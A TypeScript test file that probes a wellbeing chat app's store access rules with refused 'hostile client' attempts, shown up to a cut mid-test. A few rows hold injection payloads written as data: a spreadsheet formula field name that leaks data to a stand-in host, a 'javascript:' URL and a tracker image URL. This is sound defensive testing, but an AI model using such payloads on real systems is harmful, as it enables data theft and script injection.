// Hostile clients against the real server through the platform's store client: every attack is
// refused and leaves the store as it was; a refusal tells nothing of whether the target exists; and
// the writes the screens make still go through.
import http from 'node:http';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { createFunctions, httpsCallable } from '@wellbeing/platform/functions';
import { createLinkPreview } from '@wellbeing/platform/link_preview';
import { announceDevice, onPushMessage } from '@wellbeing/platform/messaging';
import { createSearch } from '@wellbeing/platform/search';
import { createStorage, type Storage, type UploadResult } from '@wellbeing/platform/storage';
import {
  arrayUnion,
  collection,
  deleteDoc,
  deleteField,
  doc,
  documentId,
  getCountFromServer,
  getDoc,
  getDocs,
  increment,
  limit,
  onSnapshot,
  orderBy,
  query,
  runTransaction,
  serverTimestamp,
  setDoc,
  startAfter,
  updateDoc,
  where,
  writeBatch,
  type DocumentSnapshot,
  type Store,
  type StoreError,
} from '@wellbeing/platform/store';
import { createStore } from '@wellbeing/platform/store/node';
import type { WireWrite } from '@wellbeing/platform/wire';
import { readControlToken } from '../messaging/messaging.ts';
import { fixtureServer } from '../test_support/fixture_server.ts';
import { closeAll, createPerson, type Person } from '../test_support/people.ts';
import { startTestServer, type TestServer } from '../test_support/in_process.ts';
import { SIGN_UP_ROWS } from './rules.ts';

/** One of the three rows the sign-up screen writes (all texts and booleans). */
const signUpRow = (rol: string) => ({ ...SIGN_UP_ROWS.find((r) => r.rol === rol) }) as Record<string, boolean | string>;
/**
 * Taken from rules.ts, so the fixture and the attempts follow a change of the sign-up rows. A role
 * text that matches no row would give an empty object here without an error, because spreading
 * undefined adds nothing.
 */
const [MEMBER, PSYCHOLOGIST, ADMIN] = [signUpRow('Usuario/a'), signUpRow('Psicólogo/a'), signUpRow('Admin.')];
/**
 * References in the wire form that FIXTURE and the system commits use, where numbers are wrapped
 * as well, as in { i: '10' }. The attempts go through the client instead and pass doc() references
 * and plain numbers.
 */
const ref = (uid: string) => ({ r: `users/${uid}` });
const chatRef = (id: string) => ({ r: `chats/${id}` });

// admin (active), idle (administrator waiting), gone (deactivated member, in a chat with psy), psy
// (psychologist, in chats with ana and gone), psy2 (psychologist, no chats), ana (member of ACME),
// bea (member of no company, no chat), nov (address not verified), eva (signed up, no row yet).
const FIXTURE: WireWrite[] = [
  { op: 'set', path: 'users/admin', data: { ...ADMIN, activo: true, email: 'admin@acme.test' } },
  { op: 'set', path: 'users/idle', data: { ...ADMIN, email: 'idle@acme.test' } },
  { op: 'set', path: 'users/gone', data: { ...MEMBER, activo: false, email: 'gone@acme.test' } },
  { op: 'set', path: 'users/psy', data: { ...PSYCHOLOGIST, activo: true, email: 'psy@acme.test', ocupado: false, tiempoChats: { i: '10' }, mediaSatisfaccion: { d: 4 }, numeroSatisfaciones: { i: '3' } } },
  { op: 'set', path: 'users/psy2', data: { ...PSYCHOLOGIST, activo: true, email: 'psy2@acme.test', ocupado: false, nLicencia: 'M-2' } },
  { op: 'set', path: 'users/ana', data: { ...MEMBER, email: 'ana@acme.test', organizacionNombre: 'ACME', nombre: 'Ana' } },
  { op: 'set', path: 'users/bea', data: { ...MEMBER, email: 'bea@acme.test', organizacionNombre: '', nombre: 'Bea' } },
  { op: 'set', path: 'users/nov', data: { ...MEMBER, email: 'nov@acme.test' } },
  { op: 'set', path: 'users/eva', data: { email: 'eva@acme.test', nombre: 'Eva' } },
  { op: 'set', path: 'chats/open', data: { users: [ref('ana'), ref('psy')], user_a: ref('ana'), user_b: ref('psy'), finalizado: false, lastMessage: 'hola' } },
  { op: 'set', path: 'chats/gone', data: { users: [ref('gone'), ref('psy')], user_a: ref('gone'), user_b: ref('psy'), finalizado: false } },
  { op: 'set', path: 'chat_messages/m1', data: { chat: chatRef('open'), user: ref('ana'), texto: 'hola' } },
  { op: 'set', path: 'empresa/acme', data: { codigo: 'ACME', activa: true } },
  { op: 'set', path: 'empresa/beta', data: { codigo: 'BETA', activa: true } },
  { op: 'set', path: 'negocio/main', data: { nombre: 'Bienestar' } },
  { op: 'set', path: 'logs/l1', data: { texto: 'export' } },
  { op: 'set', path: 'logsDeAcceso/a1', data: { user: ref('ana') } },
];
/**
 * Ana's stored file holds the first bytes, and the uploads aimed at her folder carry the second.
 * The two differ, so an upload that got through would show when her file is read back.
 */
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
const GIF = new TextEncoder().encode('GIF89a');
/**
 * Ana's token is registered in the last block's beforeAll and then announced by three sockets.
 * Bea's appears just in the registration that must be refused, so finding it among Ana's tokens
 * would mean the refusal failed.
 */
const ANA_TOKEN = 'ana-device-token-0001';
const BEA_TOKEN = 'bea-device-token-0002';
const COLLECTIONS = ['users', 'chats', 'chat_messages', 'empresa', 'negocio', 'logs', 'logsDeAcceso'];

const fixture = fixtureServer(FIXTURE, COLLECTIONS, ['nov']);
/**
 * as(uid) gives a store client that acts for that account, with null for a signed-out one. dump()
 * is taken before and after an attempt and compared, so a test need not know which documents an
 * attack might touch.
 */
const { as, dump } = fixture;

/**
 * An attempt is a function and not a promise because the tables below are built before the tests
 * run. Calling the client there would send each write at once, and with no store to send it to.
 */
type Attempt = (s: Store) => Promise<unknown>;
/**
 * The name and the uid fill the two %s of the test title, in that order, so the columns cannot be
 * swapped without changing the titles. A null uid also widens the refusal codes that are accepted.
 */
type Row = [name: string, uid: string | null, attempt: Attempt];

const u = (s: Store, id: string) => doc(s, 'users', id);

/**
 * For an account the refusal must be permission-denied. A row should break one rule and be
 * acceptable otherwise, or it passes for the wrong reason. In the chat that names a third person,
 * for example, bea and psy are a pair that may chat, as the allowed picker row shows, so what is
 * left to refuse is ana as user_a. Ids such as chats/x are not in the fixture, so those rows try
 * to create a document, while chats/open and chat_messages/m1 are there and test changes.
 */
const REFUSED: Row[] = [
  // Role and state fields, on one's own document and on others'.
  ['a member names herself administrator by her role text', 'ana', (s) => updateDoc(u(s, 'ana'), { rol: 'Admin.' })],
  ['a member merges administrador into her document', 'ana', (s) => setDoc(u(s, 'ana'), { administrador: true }, { merge: true })],
  ['a member deletes her role fields to sign up again', 'ana', (s) => updateDoc(u(s, 'ana'), Object.fromEntries(Object.keys(MEMBER).map((f) => [f, deleteField()])))],
  ['a deactivated member writes the member row again', 'gone', (s) => setDoc(u(s, 'gone'), { ...MEMBER }, { merge: true })],
  ['a member deletes her e-mail field', 'ana', (s) => updateDoc(u(s, 'ana'), { email: deleteField() })],
  ['a member takes another member’s address', 'ana', (s) => updateDoc(u(s, 'ana'), { email: 'bea@acme.test' })],
  ['a member activates a waiting administrator', 'ana', (s) => updateDoc(u(s, 'idle'), { activo: true })],
  ['a psychologist deactivates the member she chats with', 'psy', (s) => updateDoc(u(s, 'ana'), { activo: false })],
  ['a psychologist sets the member she chats with busy', 'psy', (s) => updateDoc(u(s, 'ana'), { ocupado: true })],
  ['a psychologist takes time off her own chat time', 'psy', (s) => updateDoc(u(s, 'psy'), { tiempoChats: increment(-5) })],
  ['a psychologist sets her own chat time outright', 'psy', (s) => updateDoc(u(s, 'psy'), { tiempoChats: 99_999 })],
  ['a sign-up update that adds a rating of one’s own', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, mediaSatisfaccion: 5 })],

  // Fields no screen writes on one's own document: each would become a column of the users export.
  ['a member adds a field named as a formula', 'ana', (s) => updateDoc(u(s, 'ana'), { '=HYPERLINK("http://x.test/?"&A1)': 'x' })],
  ['a member merges a field of her own naming', 'ana', (s) => setDoc(u(s, 'ana'), { nota: 'x' }, { merge: true })],
  ['a member adds a field beside the ones her profile writes', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana', '+1': 1 })],
  ['a member adds a nested field of her own naming', 'ana', (s) => updateDoc(u(s, 'ana'), { 'extra.sub': 1 })],
  ['a member writes the password field', 'ana', (s) => updateDoc(u(s, 'ana'), { password: 'x' })],
  ['a psychologist deletes the licence number an administrator wrote', 'psy2', (s) => updateDoc(u(s, 'psy2'), { email: 'psy2@acme.test', nLicencia: deleteField() })],
  ['a sign-up update that adds a field of its own', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, '@x': 'y' })],
  ['an unverified account adds a field of its own', 'nov', (s) => updateDoc(u(s, 'nov'), { '-x': 'y' })],
  ['a first sign-in that makes a document with a field of its own', 'neo', (s) => setDoc(u(s, 'neo'), { email: 'neo@acme.test', uid: 'neo', '=x': 'y' })],

  // The fields chat screens write on the psychologist.
  ['a member sets the psychologist busy with a text', 'ana', (s) => updateDoc(u(s, 'psy'), { ocupado: 'sí' })],
  ['a member deletes the psychologist’s busy flag', 'ana', (s) => updateDoc(u(s, 'psy'), { ocupado: deleteField() })],
  ['a member deletes the psychologist’s chat time', 'ana', (s) => updateDoc(u(s, 'psy'), { tiempoChats: deleteField() })],
  ['a member sets the chat time to the server’s clock', 'ana', (s) => updateDoc(u(s, 'psy'), { tiempoChats: serverTimestamp() })],
  ['a member adds infinite chat time', 'ana', (s) => updateDoc(u(s, 'psy'), { tiempoChats: increment(Infinity) })],
  ['a member turns the average rating into a list', 'ana', (s) => updateDoc(u(s, 'psy'), { mediaSatisfaccion: arrayUnion(5) })],
  ['a member adds a rating and deletes the average', 'ana', (s) => updateDoc(u(s, 'psy'), { numeroSatisfaciones: increment(1), mediaSatisfaccion: deleteField() })],
  ['a member adds a rating of a tenth', 'ana', (s) => updateDoc(u(s, 'psy'), { numeroSatisfaciones: increment(0.1) })],
  ['a member rewrites the psychologist’s document', 'ana', (s) => setDoc(u(s, 'psy'), { ocupado: true })],
  ['a member merges a name into the psychologist’s document', 'ana', (s) => setDoc(u(s, 'psy'), { ocupado: true, nombre: 'x' }, { merge: true })],
  ['a member sets busy a psychologist she never chatted with', 'ana', (s) => updateDoc(u(s, 'psy2'), { ocupado: true })],
  ['a member with no chat rates a psychologist', 'bea', (s) => updateDoc(u(s, 'psy'), { numeroSatisfaciones: increment(1), mediaSatisfaccion: 5 })],
  ['a deactivated member sets her psychologist busy', 'gone', (s) => updateDoc(u(s, 'psy'), { ocupado: true })],

  // Who is in a chat.
  ['a member opens a chat naming a third person as user A', 'bea', (s) => setDoc(doc(s, 'chats/x'), { users: [u(s, 'bea'), u(s, 'psy')], user_a: u(s, 'ana'), finalizado: false })],
  ['a member opens a chat with a waiting administrator', 'bea', (s) => setDoc(doc(s, 'chats/x'), { users: [u(s, 'bea'), u(s, 'idle')], finalizado: false })],
  ['a member opens a chat with a person who has no document', 'bea', (s) => setDoc(doc(s, 'chats/x'), { users: [u(s, 'bea'), u(s, 'ghost')], finalizado: false })],
  ['a deactivated member opens a chat', 'gone', (s) => setDoc(doc(s, 'chats/x'), { users: [u(s, 'gone'), u(s, 'psy2')], finalizado: false })],
  ['a psychologist opens a chat with the administrator, to read her document', 'psy', (s) => setDoc(doc(s, 'chats/psy-admin'), { users: [u(s, 'psy'), u(s, 'admin')], finalizado: false }).then(() => getDoc(u(s, 'admin')))],
  ['a psychologist opens a chat with a waiting administrator', 'psy', (s) => setDoc(doc(s, 'chats/psy-idle'), { users: [u(s, 'psy'), u(s, 'idle')], finalizado: false })],
  ['a psychologist opens a chat with another psychologist', 'psy', (s) => setDoc(doc(s, 'chats/psy-psy2'), { users: [u(s, 'psy'), u(s, 'psy2')], finalizado: false })],
  ['a psychologist opens a chat with a person who picked no role yet', 'psy', (s) => setDoc(doc(s, 'chats/psy-eva'), { users: [u(s, 'psy'), u(s, 'eva')], finalizado: false })],
  ['the administrator opens a chat with a psychologist', 'admin', (s) => setDoc(doc(s, 'chats/admin-psy2'), { users: [u(s, 'admin'), u(s, 'psy2')], finalizado: false })],
  ['a member rewrites her chat without its people', 'ana', (s) => setDoc(doc(s, 'chats/open'), { finalizado: true })],
  ['a member adds another member to her chat', 'ana', (s) => updateDoc(doc(s, 'chats/open'), { users: arrayUnion(u(s, 'bea')) })],
  ['a member deletes user A of her chat', 'ana', (s) => updateDoc(doc(s, 'chats/open'), { user_a: deleteField() })],
  ['a member closes a chat she is not in', 'bea', (s) => updateDoc(doc(s, 'chats/open'), { finalizado: true })],

  // Messages.
  ['a member edits her message', 'ana', (s) => updateDoc(doc(s, 'chat_messages/m1'), { texto: 'adiós' })],
  ['a member merges into her message', 'ana', (s) => setDoc(doc(s, 'chat_messages/m1'), { visto: true }, { merge: true })],
  ['a member deletes her message', 'ana', (s) => deleteDoc(doc(s, 'chat_messages/m1'))],
  ['a member writes as the psychologist', 'ana', (s) => setDoc(doc(s, 'chat_messages/x'), { chat: doc(s, 'chats/open'), user: u(s, 'psy'), texto: 'x' })],
  ['a member writes into another pair’s chat', 'bea', (s) => setDoc(doc(s, 'chat_messages/x'), { chat: doc(s, 'chats/open'), user: u(s, 'bea'), texto: 'x' })],
  ['a member sends a photo from a stranger’s address', 'ana', (s) => setDoc(doc(s, 'chat_messages/photo1'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), texto: '', image: 'https://tracker.test/pixel.png' })],
  ['a member sends a photo whose address names this server’s files only further in', 'ana', (s) => setDoc(doc(s, 'chat_messages/photo2'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), image: 'https://tracker.test/?u=http://127.0.0.1/files/users%2Fana%2Fuploads%2Fp.png?token=x' })],
  ['a member sends a photo that runs a script', 'ana', (s) => setDoc(doc(s, 'chat_messages/photo3'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), image: 'javascript:alert(1)' })],
  ['a member sends a photo that is a number', 'ana', (s) => setDoc(doc(s, 'chat_messages/photo4'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), image: 5 })],
  ['a deactivated member writes into her chat', 'gone', (s) => setDoc(doc(s, 'chat_messages/x'), { chat: doc(s, 'chats/gone'), user: u(s, 'gone'), texto: 'x' })],

  // Reads beyond what is granted.
  ['a member reads another member by name', 'bea', (s) => getDocs(query(collection(s, 'users'), where(documentId(), '==', u(s, 'ana'))))],
  ['a member reads herself and another by name', 'bea', (s) => getDocs(query(collection(s, 'users'), where(documentId(), 'in', [u(s, 'bea'), u(s, 'ana')])))],
  ['a member reads the chats of another through any-of', 'bea', (s) => getDocs(query(collection(s, 'chats'), where('users', 'array-contains-any', [u(s, 'bea'), u(s, 'psy')])))],
  ['a member reads her chat’s messages through in', 'ana', (s) => getDocs(query(collection(s, 'chat_messages'), where('chat', 'in', [doc(s, 'chats/open')])))],
  ['a member reads a psychologist’s open chats in the form only a count may take', 'bea', (s) => getDocs(query(collection(s, 'chats'), where('users', 'array-contains', u(s, 'psy')), where('finalizado', '==', false)))],
  ['a member counts a psychologist’s open chats after a cursor', 'bea', (s) => getCountFromServer(query(collection(s, 'chats'), where('users', 'array-contains', u(s, 'psy')), where('finalizado', '==', false), orderBy('lastMessage'), startAfter('h')))],
  ['a member of no company passes another company’s gate', 'bea', (s) => getDocs(query(collection(s, 'empresa'), where('codigo', '==', 'ACME')))],
  ['a member counts another company by its code', 'bea', (s) => getCountFromServer(query(collection(s, 'empresa'), where('codigo', '==', 'ACME')))],
  ['a member gets her company', 'ana', (s) => getDoc(doc(s, 'empresa/acme'))],
  ['a member reads the logs', 'ana', (s) => getDocs(collection(s, 'logs'))],
  ['a member counts the access logs', 'ana', (s) => getCountFromServer(collection(s, 'logsDeAcceso'))],
  ['a waiting administrator reads the logs', 'idle', (s) => getDocs(collection(s, 'logs'))],
  ['a member logs an access with no user', 'ana', (s) => setDoc(doc(s, 'logsDeAcceso/x'), { fecha: serverTimestamp() })],
  ['a member logs an access as another', 'ana', (s) => setDoc(doc(s, 'logsDeAcceso/x'), { user: u(s, 'bea') })],
  ['a member changes her access log', 'ana', (s) => updateDoc(doc(s, 'logsDeAcceso/a1'), { fecha: serverTimestamp() })],

  // All or nothing.
  ['a batch of her own name and another member’s', 'ana', (s) => writeBatch(s).update(u(s, 'ana'), { display_name: 'Ana M.' }).update(u(s, 'bea'), { nombre: 'x' }).commit()],
  ['a batch of her own access log and the psychologist’s role', 'ana', (s) => writeBatch(s).set(doc(s, 'logsDeAcceso/x'), { user: u(s, 'ana') }).update(u(s, 'psy'), { rol: 'Usuario/a' }).commit()],
  [
    'a transaction that sets the psychologist busy and renames another member',
    'ana',
    (s) =>
      runTransaction(s, async (t) => {
        // Reading the psychologist and setting her busy are both open to ana, who has a chat with
        // her. They stand here so that the transaction holds work that would succeed alone.
        await t.get(u(s, 'psy'));
        t.update(u(s, 'psy'), { ocupado: true });
        // This is the write that must sink the whole transaction. If the writes were judged and
        // applied one by one, psy would stay busy, and the comparison of the dumps would show it.
        t.update(u(s, 'bea'), { nombre: 'x' });
      }),
  ],

  [
    'a transaction that reads another member before renaming herself',
    'ana',
    (s) =>
      runTransaction(s, async (t) => {
        // The update after it is one ana may make on her own document, as the profile rows in
        // ALLOWED show. What has to fail the attempt is therefore this read of another member.
        await t.get(u(s, 'bea'));
        t.update(u(s, 'ana'), { display_name: 'x' });
      }),
  ],
  [
    'a batch opening a chat and writing its first message as the psychologist',
    'bea',
    (s) =>
      writeBatch(s)
        .set(doc(s, 'chats/x'), { users: [u(s, 'bea'), u(s, 'psy2')], finalizado: false })
        .set(doc(s, 'chat_messages/x'), { chat: doc(s, 'chats/x'), user: u(s, 'psy2'), texto: 'x' })
        .commit(),
  ],

  // An unverified address and a signed-out socket.
  ['an unverified account reads negocio', 'nov', (s) => getDoc(doc(s, 'negocio/main'))],
  ['an unverified account logs an access', 'nov', (s) => setDoc(doc(s, 'logsDeAcceso/x'), { user: u(s, 'nov') })],
  ['an unverified account counts a psychologist’s open chats', 'nov', (s) => getCountFromServer(query(collection(s, 'chats'), where('users', 'array-contains', u(s, 'psy')), where('finalizado', '==', false)))],
  ['an unverified account sets a psychologist busy', 'nov', (s) => updateDoc(u(s, 'psy'), { ocupado: true })],
  ['signed out, a person is read', null, (s) => getDoc(u(s, 'ana'))],
  ['signed out, negocio is queried', null, (s) => getDocs(collection(s, 'negocio'))],
  ['signed out, a document is made', null, (s) => setDoc(u(s, 'ghost'), { ...MEMBER })],
];

/** What a refusal tells: its code and message, nothing else. */
async function refusalOf(attempt: Promise<unknown>): Promise<{ code: string; message: string }> {
  // Turns a rejection into a value, so that two refusals can be compared with toEqual. The await
  // has to be inside the try: returning the bare promise would let the rejection pass by the
  // catch.
  try {
    await attempt;
  } catch (e) {
    // Copies the two fields a caller can read and leaves the rest of the error out of the
    // comparison.
    const { code, message } = e as StoreError;
    return { code, message };
  }
  // Stands outside the try, so it reaches the test as a failure. Thrown inside, it would be caught
  // above and handed back as if it were a refusal.
  throw new Error('the attempt went through');
}

// The same attempt on a document that exists and on one that does not: the answers must not differ.
const PROBES: [name: string, uid: string, attempt: (s: Store, path: string) => Promise<unknown>, existing: string, missing: string][] = [
  ['update of a member', 'bea', (s, p) => updateDoc(doc(s, p), { nombre: 'x' }), 'users/ana', 'users/ghost'],
  ['whole write of a member', 'bea', (s, p) => setDoc(doc(s, p), { nombre: 'x' }), 'users/ana', 'users/ghost'],
  ['update of a chat', 'bea', (s, p) => updateDoc(doc(s, p), { finalizado: true }), 'chats/open', 'chats/ghost'],
  ['write of a message', 'bea', (s, p) => setDoc(doc(s, p), { chat: doc(s, 'chats/open'), user: u(s, 'bea'), texto: 'x' }), 'chat_messages/m1', 'chat_messages/ghost'],
  ['write of an access log', 'bea', (s, p) => setDoc(doc(s, p), { user: u(s, 'ana') }), 'logsDeAcceso/a1', 'logsDeAcceso/ghost'],
  ['delete of a member', 'bea', (s, p) => deleteDoc(doc(s, p)), 'users/ana', 'users/ghost'],
  ['get of a member', 'bea', (s, p) => getDoc(doc(s, p)), 'users/ana', 'users/ghost'],
  ['get of a chat', 'bea', (s, p) => getDoc(doc(s, p)), 'chats/open', 'chats/ghost'],
];

/**
 * The counterpart of REFUSED: a rule drawn too tight fails here. Several rows sit just across the
 * line from a refused one. Adding 1 to the number of ratings passes and adding 0.1 does not, a
 * chat time raised by 12 passes and one raised by Infinity does not, and an empty photo passes
 * where a stranger's address is refused. When a rule changes, look at both tables.
 */
const ALLOWED: Row[] = [
  ['the sign-up update to the member row', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, organizacionNombre: 'ACME' })],
  ['a member edits her profile', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana M.', email: 'ana@acme.test' })],
  ['an unverified account edits its own document', 'nov', (s) => updateDoc(u(s, 'nov'), { display_name: 'Nora' })],
  // Every field a screen writes on its owner's own document.
  [
    'the first sign-in makes the document, the sign-up update fills it',
    'new1',
    async (s) => {
      // new1 has no document in the fixture, so this set creates it, with account details and no
      // role fields. The refused counterpart is neo, whose first document carries one field of its
      // own naming.
      await setDoc(u(s, 'new1'), { email: 'new1@acme.test', display_name: 'Nuevo', photo_url: '', uid: 'new1', phone_number: '', created_time: serverTimestamp() });
      // The role fields arrive in this second write, on a document that has none yet. That is what
      // sets it apart from the refused row where a deactivated member writes the same member row
      // over her existing one.
      await updateDoc(u(s, 'new1'), { ...MEMBER, display_name: 'Nuevo', email: 'new1@acme.test', ocupado: false, organizacionNombre: 'ACME', online: false, negocio: doc(s, 'negocio/main'), condicionesAceptadas: true, idioma: 'ES' });
    },
  ],
  ['the profile completion', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana', age: 30, userSex: 'Female' })],
  ['the profile: photo, company code, language and the code history', 'ana', (s) => updateDoc(u(s, 'ana'), { photo_url: 'p', organizacionNombre: 'ACME', idioma: 'EN', historicoOrganizacionNombre: arrayUnion('') })],
  ['the presence and the sample chat guide', 'ana', (s) => updateDoc(u(s, 'ana'), { status: 'resumed', guiaChatsVista: true })],
  ['a viewing, then the long list of viewings dropped', 'ana', async (s) => {
    // Three kinds of value in one update: a number added to, a list given a reference and a list
    // given an object. The fixture has none of these fields on ana, so the update also has to be
    // able to start them.
    await updateDoc(u(s, 'ana'), { videosConsultados: increment(1), videosVistos: arrayUnion(doc(s, 'videos/v1')), detalleVideosVistos: arrayUnion({ nombreVideo: 'Respirar' }) });
    // Deleting a field of one's own is allowed for this list, while the refused rows show that
    // deleting the e-mail or the role fields is not.
    await updateDoc(u(s, 'ana'), { detalleVideosVistos: deleteField() });
  }],
  ['a psychologist’s switches on the home screen', 'psy2', (s) => updateDoc(u(s, 'psy2'), { notificacionesInApp: true, online: true, lastLog: serverTimestamp(), ocupado: true })],
  ['a deactivated member logs her access', 'gone', (s) => setDoc(doc(s, 'logsDeAcceso/gone1'), { user: u(s, 'gone') })],
  ['a member passes her company’s gate', 'ana', (s) => getDocs(query(collection(s, 'empresa'), where('codigo', '==', 'ACME'), where('activa', '==', true)))],
  [
    'a member opens a chat with a psychologist and writes its first message',
    'bea',
    (s) =>
      writeBatch(s)
        .set(doc(s, 'chats/bea-psy2'), { users: [u(s, 'bea'), u(s, 'psy2')], user_a: u(s, 'bea'), user_b: u(s, 'psy2'), finalizado: false })
        .set(doc(s, 'chat_messages/bea1'), { chat: doc(s, 'chats/bea-psy2'), user: u(s, 'bea'), texto: 'hola' })
        .commit(),
  ],
  [
    'the picker finds or opens a chat in a transaction, then marks the psychologist busy',
    'bea',
    async (s) => {
      // The psychologist is user A here and the member user B, the other way round from the row
      // above. The query and the new chat below have to agree on this, or the search would miss
      // the chats this code opens.
      const [me, psy] = [u(s, 'bea'), u(s, 'psy')];
      // The last condition asks for chats that have bea herself among their people. The refused
      // reads show that a query for the chats of somebody else is turned down, even when it also
      // names the caller in an any-of list.
      const open = query(collection(s, 'chats'), where('user_a', '==', psy), where('user_b', '==', me), where('finalizado', '==', false), where('users', 'array-contains', me), limit(1));
      await runTransaction(s, async (t) => {
        // Guards the row's own precondition. With a chat already open, the picker would have
        // nothing to create and the row would no longer test the opening, so it fails loudly
        // instead.
        if ((await t.getQuery(open)).docs[0]) throw new Error('bea has no chat with psy yet');
        // doc() on a collection without an id makes a new one. The search and this set share a
        // transaction, so no other chat of the pair can slip in between them unnoticed.
        t.set(doc(collection(s, 'chats')), { user_a: psy, user_b: me, finalizado: false, numberOfMessages: 0, users: [psy, me] });
      });
      // Has to wait for the transaction to be committed. The refused rows show that a member may
      // not touch a psychologist she has no chat with, and the chat that gives bea this right was
      // made just above.
      await updateDoc(psy, { ocupado: true });
    },
  ],
  [
    'a psychologist opens a chat with a member in the generic chat’s transaction',
    'psy2',
    (s) => runTransaction(s, async (t) => t.set(doc(s, 'chats/psy2-bea'), { user_a: u(s, 'bea'), user_b: u(s, 'psy2'), finalizado: false, users: [u(s, 'bea'), u(s, 'psy2')] })),
  ],
  ['a member writes into her chat', 'ana', (s) => setDoc(doc(s, 'chat_messages/ana2'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), texto: 'gracias' })],
  ['a member writes into her chat with an empty photo', 'ana', (s) => setDoc(doc(s, 'chat_messages/ana3'), { chat: doc(s, 'chats/open'), user: u(s, 'ana'), texto: 'hola', image: '' })],
  ['the psychologist answers', 'psy', (s) => setDoc(doc(s, 'chat_messages/psy1'), { chat: doc(s, 'chats/open'), user: u(s, 'psy'), texto: 'de nada' })],
  ['a member sets her psychologist busy, adds time and rates', 'ana', (s) => updateDoc(u(s, 'psy'), { ocupado: true, tiempoChats: increment(12), numeroSatisfaciones: increment(1), mediaSatisfaccion: 4.25 })],
  ['a member changes her rating', 'ana', (s) => updateDoc(u(s, 'psy'), { mediaSatisfaccion: 3.5 })],
  ['a member archives her chat and frees the psychologist', 'ana', (s) => updateDoc(u(s, 'psy'), { tiempoChats: increment(0), ocupado: false })],
  ['a psychologist archives a chat and adds its time to her own', 'psy', (s) => updateDoc(u(s, 'psy'), { tiempoChats: increment(300), ocupado: false })],
  ['a member archives her chat', 'ana', (s) => updateDoc(doc(s, 'chats/open'), { finalizado: true, lastMessage: 'gracias' })],
  ['a member counts a psychologist’s open chats', 'bea', (s) => getCountFromServer(query(collection(s, 'chats'), where('users', 'array-contains', u(s, 'psy')), where('finalizado', '==', false)))],
  ['an administrator activates a waiting psychologist', 'admin', (s) => updateDoc(u(s, 'idle'), { activo: true })],
];

describe('hostile clients', () => {
  test.each(REFUSED)('%s (%s): refused, nothing changes', async (_name, uid, attempt) => {
    const before = dump();
    // Checking the name tells a refusal by the store from a mistake in the attempt itself, such as
    // a TypeError, which would reject as well. Signed-out rows may be refused with either code,
    // since both say that the caller has no right.
    await expect(attempt(as(uid))).rejects.toMatchObject({ name: 'StoreError', code: uid === null ? expect.stringMatching(/^(permission-denied|unauthenticated)$/) : 'permission-denied' });
    // A rejection alone is not enough: a batch that applied its first write and failed on the
    // second would reject too. The dumps have to be equal as a whole.
    expect(dump()).toEqual(before);
  });

  // An answer that differed, say not-found for one path and permission-denied for the other, would
  // let a caller find out which ids are in use by trying them.
  test.each(PROBES)('a refused %s (%s) answers alike whether the document exists', async (_name, uid, attempt, existing, missing) => {
    const before = dump();
    const s = as(uid);
    const seen = await refusalOf(attempt(s, existing));
    // Pins the code as well as the likeness. Without this line, two equal answers of some other
    // kind, such as a failure of the server, would pass the comparison below.
    expect(seen.code).toBe('permission-denied');
    // Asked through the same client and by the same function, so the path is the one thing that
    // differs between the two attempts.
    expect(await refusalOf(attempt(s, missing))).toEqual(seen);
    expect(dump()).toEqual(before);
  });

  test('a live document stops once its reader may no longer read it', async () => {
    const s = as('bea');
    // Snapshots and errors go into one list, so its length counts everything the listener was told
    // and its order shows what came when.
    const seen: (DocumentSnapshot | Error)[] = [];
    const stop = onSnapshot(
      u(s, 'psy2'),
      (snap) => seen.push(snap),
      (e) => seen.push(e),
    );
    // The first snapshot has to arrive before the commit below. Otherwise the listener could start
    // on the changed document, and its first answer would already be the refusal.
    await expect.poll(() => seen.length).toBe(1);
    // One commit takes away the field that marks psy2 as a psychologist and writes a name. If the
    // listener were still served, the second entry would be a snapshot with 'ya no' in it.
    fixture.server.service.system.commit([{ op: 'update', path: 'users/psy2', data: { psicologo: false, nombre: 'ya no' } }]);
    await expect.poll(() => seen.length).toBe(2);
    stop();
    // The second entry must be the error and not a last snapshot, so the listener learns that it
    // was cut off without being shown the change.
    expect(seen[1]).toMatchObject({ code: 'permission-denied' });
    // Puts psy2 back as she was. The fixture gives her no name, so the field is deleted and not
    // set to an old value, and the next test needs her to match psicologo == true again.
    fixture.server.service.system.commit([{ op: 'update', path: 'users/psy2', data: { psicologo: true, nombre: { op: 'delete' } } }]);
  });

  test('a live query hands over nothing of a document that has stopped matching it', async () => {
    const s = as('bea');
    // Each snapshot is kept as id and data together, so a leak of either one shows. An error is
    // wrapped in a list to fit the same type.
    const seen: unknown[][] = [];
    const stop = onSnapshot(
      query(collection(s, 'users'), where('psicologo', '==', true)),
      (snap) => seen.push(snap.docs.map((d) => [d.id, d.data()])),
      (e) => seen.push([e]),
    );
    await expect.poll(() => seen.length).toBe(1);
    // Shows that psy2 was in the result to begin with. Without this, her absence from the second
    // entry would prove nothing.
    expect(seen[0]!.map((d) => (d as [string])[0])).toContain('psy2');
    // The same commit takes the document out of the query and writes a private note into it. A
    // server that sent the changed document along with the news of its leaving would give the note
    // away.
    fixture.server.service.system.commit([{ op: 'update', path: 'users/psy2', data: { psicologo: false, nota: 'privada' } }]);
    await expect.poll(() => seen.length).toBe(2);
    stop();
    // Searches the whole second entry as text, so the id or the note is found at whatever depth it
    // sits, and the check holds for a snapshot as well as for an error.
    expect(JSON.stringify(seen[1])).not.toMatch(/psy2|privada/);
    // Undoes the commit above, so that psy2 is a psychologist again for the rows of ALLOWED that
    // open chats with her.
    fixture.server.service.system.commit([{ op: 'update', path: 'users/psy2', data: { psicologo: true, nota: { op: 'delete' } } }]);
  });

  test('a member deactivated while she listens to her chat gets none of its later messages', async () => {
    const s = as('ana');
    const seen: unknown[] = [];
    const stop = onSnapshot(
      query(collection(s, 'chat_messages'), where('chat', '==', doc(s, 'chats/open'))),
      (snap) => seen.push(snap.docs.map((d) => d.data().texto)),
